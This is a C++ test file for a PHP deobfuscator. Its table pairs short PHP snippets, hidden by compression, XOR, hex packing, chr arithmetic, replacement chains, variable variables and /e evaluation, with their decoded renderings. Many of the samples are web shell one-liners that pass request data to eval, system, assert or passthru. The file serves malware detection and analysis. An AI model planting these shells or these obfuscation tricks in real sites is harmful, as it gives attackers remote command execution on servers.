// The obfuscation layers the deobfuscator peels: compression, escapes, XOR, hexadecimal
// packing, character arithmetic, replacement chains, variable variables, interpolation, names
// built from arrays, /e replacements and nested evaluation. Each case is one small PHP file
// and the rendering it must give.
#include <string>

#include <zlib.h>

#include "analysis/base64.h"
#include "analysis/php_codecs.h"
#include "php_test_support.h"

namespace {

// Each row pairs a file body with the exact text it must render to. Neither side carries tags: the
// test wraps the input in "<?php\n" and "\n", and wraps the expected text in "<?php\r\n" and "?>".
// Renderings end each statement with "\r\n", drop the spacing around an assignment and strip the
// quotes of a literal whose value is known, so "$a = 'sys';" renders as "$a=sys;".
struct LayerCase {
    // Streamed after each failed expectation so the failing row can be told apart in the loop.
    const char* name;
    std::string php;        // the statements of one file, without the tags
    std::string rendering;  // the rendering's statements, without the tags
};

// Rows are grouped by layer. Rows whose operand is request data or an unknown variable expect the
// statement back unchanged apart from spacing, which checks that no value is made up. The chr row
// traces as chr(0x73)=115 's', chr(ord('x')+1)=121 'y', chr(0163)=115 's' and
// chr((50+50)*1+16)=116 't', giving "syst". The strtr row needs the longest key first: 'Xy'
// matches before 'X' and gives "sy", then '-' gives "st" and 'Z' gives "em", for "system".
const LayerCase kLayerCases[] = {
    // Compression, each framing with its own function.
    {"gzinflate of base64", "eval(gzinflate(base64_decode('K64sLknN1VCJd3cNiTaI1bQGAA==')));",
     "eval(system($_GET[0]);\r\n);\r\n"},
    {"gzuncompress of base64", "eval(gzuncompress(base64_decode('eJwrriwuSc3VUIl3dw2JNojVtAYAN0sFfQ==')));",
     "eval(system($_GET[0]);\r\n);\r\n"},
    {"gzdecode of base64", "eval(gzdecode(base64_decode(\"H4sIAAAAAAAAAyuuLC5JzdVQiXd3DYk2iNW0BgCuBKjmEQAAAA==\")));",
     "eval(system($_GET[0]);\r\n);\r\n"},
    {"bzdecompress of base64",
     "eval(bzdecompress(base64_decode('QlpoOTFBWSZTWbUZdKEAAAcfgARgQAgCgAQKggIMICAAIhNDQ/UjIUwAE0t0M8ggJ9U0nxdyRThQkLUZdKE=')));",
     "eval(system($_GET[0]);\r\n);\r\n"},
    {"data of another framing is left as written", "$a = gzuncompress(base64_decode('K64sLknN1VCJd3cNiTaI1bQGAA=='));",
     "$a=gzuncompress(base64_decode('K64sLknN1VCJd3cNiTaI1bQGAA=='));\r\n"},
    {"compression of an unknown value", "$a = gzinflate($_POST['z']);", "$a=gzinflate($_POST['z']);\r\n"},
    // Nested layers are peeled until the last one.
    {"eval inside eval",
     "eval(gzinflate(base64_decode('Sy1LzNFISixONTOJT0lNzk9J1VBKNs6pSnEPK/F2DkoLdbUMCXMrrogIzjZX0tS0BgA=')));",
     "eval(eval(system($_POST[1]);\r\n);\r\n);\r\n"},
    {"eval of a template", "eval('?>'.gzinflate(base64_decode('s0myq7DRT7KzsS/IKFAoSCwuLskoKtVQiXd3DYk2itW0VrC3AwA=')));",
     "eval(<?php\r\npassthru($_GET[2]);\r\n?>);\r\n"},
    {"eval of text without a statement stays as written", "eval('x');", "eval(x);\r\n"},
    // Escapes and interpolation in double quotes.
    {"hex and octal escapes", "$f = \"\\x65\\166\\x61l\\t\\\\\\$\\\"\";", "$f=eval\t\\$\";\r\n"},
    {"an unknown escape keeps its backslash", "$f = \"a\\qb\\u{41}\";", "$f=a\\qbA;\r\n"},
    {"simple, braced and dollar-braced interpolation", "$a = 'sys'; $b = \"{$a}t${a}$a!\";",
     "$a=sys;\r\n$b=systsyssys!;\r\n"},
    {"interpolation of an unknown variable keeps its name", "$b = \"x$_GET[c]y\";", "$b=x$_GET[c]y;\r\n"},
    {"interpolated index", "$a = array('k' => 'v'); $b = \"<$a[k]>\";", "$a=array('k' => 'v');\r\n$b=<v>;\r\n"},
    // XOR and inversion of strings.
    {"xor of two literals", "$a = \"~+d()\"^\"!{+{}\";", "$a=_POST;\r\n"},
    {"xor with a key variable", "$k = \"~+d()\"; $a = $k ^ \"!{+{}\";", "$k=~+d();\r\n$a=_POST;\r\n"},
    {"xor is weaker than concatenation", "$a = '~+'.'d()' ^ '!{+{}';", "$a=_POST;\r\n"},
    {"xor of numbers stays arithmetic", "$n = chr(67^6);", "$n=E;\r\n"},
    {"xor with an unknown operand is left", "$a = $_GET['k'] ^ 'x';", "$a=$_GET['k']^ 'x';\r\n"},
    {"inverted string", "$a = ~\"\\x8c\\x86\\x8c\\x8b\\x9a\\x92\";", "$a=system;\r\n"},
    // Hexadecimal packing.
    {"pack H*", "$f = pack('H*', '73797374656d');", "$f=system;\r\n"},
    {"hex2bin", "$f = hex2bin(\"73797374656d\");", "$f=system;\r\n"},
    {"pack of another format is an ordinary call", "$f = pack('N', 1);", "$f=pack(N,1);\r\n"},
    // Character arithmetic.
    {"chr of hex, octal, ord and parentheses", "$f = chr(0x73).chr(ord('x')+1).chr(0163).chr((50+50)*1+16);",
     "$f=syst;\r\n"},
    {"chr of a known number", "$n = 101; $f = chr($n).chr($n-1);", "$n=101;\r\n$f=ed;\r\n"},
    // Replacement chains.
    {"strtr with an array, longest key first", "$f = strtr('Xy-Z', array('X' => 'as', 'Xy' => 'sy', '-' => 'st', 'Z' => 'em'));",
     "$f=system;\r\n"},
    {"str_replace with arrays", "$f = str_replace(array('#', '!'), array('', 'a'), 'ev#!l');", "$f=eval;\r\n"},
    {"str_replace of an array with one text", "$f = str_replace(['#', ','], '', 'as#s,ert');", "$f=assert;\r\n"},
    {"chained replacements", "$f = strrev(str_replace('_', '', strtr('m_et_sys', 'm', 'm')));", "$f=system;\r\n"},
    // Variable variables.
    {"variable variable read", "$n = '_POST'; $c = $$n['x'];", "$n=_POST;\r\n$c=$_POST[x];\r\n"},
    {"braced variable variable", "$a = \"~+d()\"^\"!{+{}\"; $b = ${$a}[\"a\"]; eval(\"\".$b);",
     "$a=_POST;\r\n$b=$_POST[a];\r\neval($_POST[a]);\r\n"},
    {"an item of a variable naming request data", "$b = '_POST'; $c = $$b; $a = ('!'^'@').'ssert'; $a($c['x']);",
     "$b=_POST;\r\n$c=$_POST;\r\n$a=assert;\r\nassert($_POST['x']);\r\n"},
    {"request data keeps its name whatever the file assigns to it",
     "$_POST['cmd'] = 'id'; system($_POST[\"cmd\"]); $_GET = 'x'; eval($_GET);",
     "$_POST['cmd']=id;\r\nsystem($_POST[\"cmd\"]);\r\n$_GET=x;\r\neval($_GET);\r\n"},
    {"variable variable assignment", "$n = 'f'; $$n = 'assert'; $f($_POST[0]);", "$n=f;\r\n$f=assert;\r\nassert($_POST[0]);\r\n"},
    {"braced literal name", "${'g'} = 'eval'; $h = $g;", "$g=eval;\r\n$h=eval;\r\n"},
    // Names assembled from arrays.
    {"implode of a literal array", "$f = implode('', array('sy', 'st', 'em'));", "$f=system;\r\n"},
    {"join of a short array", "$f = join(['as', 'se', 'rt']);", "$f=assert;\r\n"},
    {"implode of array_map chr", "$f = implode(array_map('chr', array(101, 118, 97, 108)));", "$f=eval;\r\n"},
    {"items of str_split", "$s = str_split('lavesy'); $f = $s[3].$s[2].$s[1].$s[0];", "$s=str_split(lavesy);\r\n$f=eval;\r\n"},
    {"string offsets", "$s = 'PCT4BA6ODSE_'; $p = $s[11].$s[0].$s[7].$s[9].$s[2];", "$s=PCT4BA6ODSE_;\r\n$p=_POST;\r\n"},
    {"items of an array variable", "$a = ['x', 'sys', 'tem']; $f = $a[1].$a[2]; $f($_GET[1]);",
     "$a=['x', 'sys', 'tem'];\r\n$f=system;\r\nsystem($_GET[1]);\r\n"},
    {"appended items", "$a[] = 'ev'; $a[] = 'al'; $f = implode($a);", "$a[]=ev;\r\n$a[]=al;\r\n$f=eval;\r\n"},
    {"an array kept as an item of another", "$i['w'] = 'assert'; $a[] = $i; $a[0]['w']($_POST['p']);",
     "$i['w']=assert;\r\n$a[]=$i;\r\nassert($_POST['p']);\r\n"},
    {"explode and array_reverse", "$f = implode(array_reverse(explode(',', 'al,ev')));", "$f=eval;\r\n"},
    // Arithmetic, conditions and calls the decoder does not evaluate still show their parts.
    {"integer arithmetic in a name", "$num = 65-1; $f = 'base'.$num.'_decode';", "$num=64;\r\n$f=base64_decode;\r\n"},
    {"both branches of a condition",
     "$r = strcmp($k, 'x') ? gzinflate(base64_decode('K64sLknN1VCJd3cNiTaI1bQGAA==')) : 0;",
     "$r=strcmp($k,x)?system($_GET[0]);:0;\r\n"},
    {"arguments of an unknown call", "$r = wrap(base64_decode('c3lzdGVt'), 'x');", "$r=wrap(system,x);\r\n"},
    {"defined constants and null", "define('F', 'sys'); $f = F.'tem'; $g = join(null, ['a', 'b']).TRUE;",
     "define(F,sys);\r\n$f=system;\r\n$g=ab1;\r\n"},
    {"a function that only returns an expression",
     "function k($a, $b) { return base64_decode($a).$b; } eval(k('c3lzdGVt', '($_GET[0]);'));",
     "function k($a, $b) { return base64_decode($a)$b;\r\neval(system($_GET[0]);\r\n);\r\n"},
    // Replacement code of /e.
    {"preg_replace with e runs its replacement",
     "preg_replace('/.*/e', base64_decode('c3lzdGVtKCRfR0VUWzBdKQ=='), '');",
     "preg_replace(/.*/e,eval(system($_GET[0]);\r\n),);\r\n"},
    {"preg_replace without e is an ordinary call", "$r = preg_replace('/a/i', 'b', 'c');", "$r=preg_replace(/a/i,b,c);\r\n"},
};

}  // namespace

// Every row must set found, even a row whose statements come back as written.
TEST(PhpLayers, RenderingsOfTheLayerTable) {
    for (const auto& c : kLayerCases) {
        // The input ends without "?>", yet the expected text closes with one, so the rendering
        // always adds its own closing tag.
        Rendering r = RenderEveryWay("<?php\n" + c.php + "\n");
        EXPECT_TRUE(r.found) << c.name;
        EXPECT_EQ(r.text, "<?php\r\n" + c.rendering + "?>") << c.name;
    }
}

// A small deflate bomb inflates only up to the cap; a stream cut short keeps its first part.
TEST(PhpLayers, InflateCapsItsOutputAndKeepsWhatCameBeforeABreak) {
    // Four mebibytes of a single repeated byte pack into a small stream, so the requested cap, not
    // the size of the input, is what limits the output.
    std::string plain(4 * 1024 * 1024, 'A');
    // compressBound gives the worst-case packed size for the buffer; compress2 writes the size it
    // really used back through packedSize.
    uLongf packedSize = compressBound(plain.size());
    std::string packed(packedSize, '\0');
    // Level 9 is zlib's strongest compression, which keeps the packed stream small relative to its
    // output.
    ASSERT_EQ(compress2(reinterpret_cast<Bytef*>(packed.data()), &packedSize,
                        reinterpret_cast<const Bytef*>(plain.data()), plain.size(), 9), Z_OK);
    // Shrinks the buffer to the bytes compress2 produced, so no zero padding follows the stream.
    packed.resize(packedSize);

    // A cap of 1000 yields exactly the first 1000 bytes rather than a failure.
    EXPECT_EQ(Inflate(packed, ZlibFraming::Zlib, 1000), std::string(1000, 'A'));
    EXPECT_EQ(Inflate(packed, ZlibFraming::Zlib, plain.size()), plain);
    // The same zlib-framed bytes read as raw deflate or as gzip must give an empty string, not
    // partial output.
    EXPECT_EQ(Inflate(packed, ZlibFraming::Raw, plain.size()), "");
    EXPECT_EQ(Inflate(packed, ZlibFraming::Gzip, plain.size()), "");
    // Half of the stream still inflates to a prefix that is non-empty, shorter than the original
    // and made only of 'A', so output decoded before the break is kept.
    std::string cut = Inflate(packed.substr(0, packed.size() / 2), ZlibFraming::Zlib, plain.size());
    EXPECT_GT(cut.size(), 0u);
    EXPECT_LT(cut.size(), plain.size());
    EXPECT_EQ(cut, std::string(cut.size(), 'A'));

    // Through the decoder the value stops at its own cap.
    std::string file = "<?php $a = gzuncompress(base64_decode('" + std::string(base64_encode(packed.data(), packed.size())) +
                       "')); ?>";
    // The whole 4 MiB stream, base64-encoded, goes through a single gzuncompress call, whose
    // framing matches what compress2 wrote.
    Rendering r = RenderBuffer(file);
    // The expected length is the skeleton "<?php\r\n$a=;\r\n?>" plus exactly kMaxValue bytes, so
    // the value inside the assignment is cut at the decoder's own limit whatever the inflate cap
    // allows.
    EXPECT_EQ(r.text.size(), std::string("<?php\r\n$a=;\r\n?>").size() + phpdec::kMaxValue);
}

TEST(PhpLayers, HexAndXorCodecs) {
    std::string bytes;
    // Mixed-case digits are accepted ("6B" gives 0x6b), and the lone trailing '0' of this
    // odd-length input becomes a third byte, 0x00.
    EXPECT_TRUE(HexToBytes("4a6B0", bytes));
    EXPECT_EQ(bytes, std::string("\x4a\x6b\x00", 3));
    // A character that is no hex digit, here 'g', makes the call fail.
    EXPECT_FALSE(HexToBytes("4g", bytes));
    // The result is as long as the shorter operand: 'a'^1 is '`' and 'b'^1 is 'c', and the 'c' of
    // "abc" has no partner, so it is dropped.
    EXPECT_EQ(XorStrings("abc", std::string("\x01\x01", 2)), "`c");
}
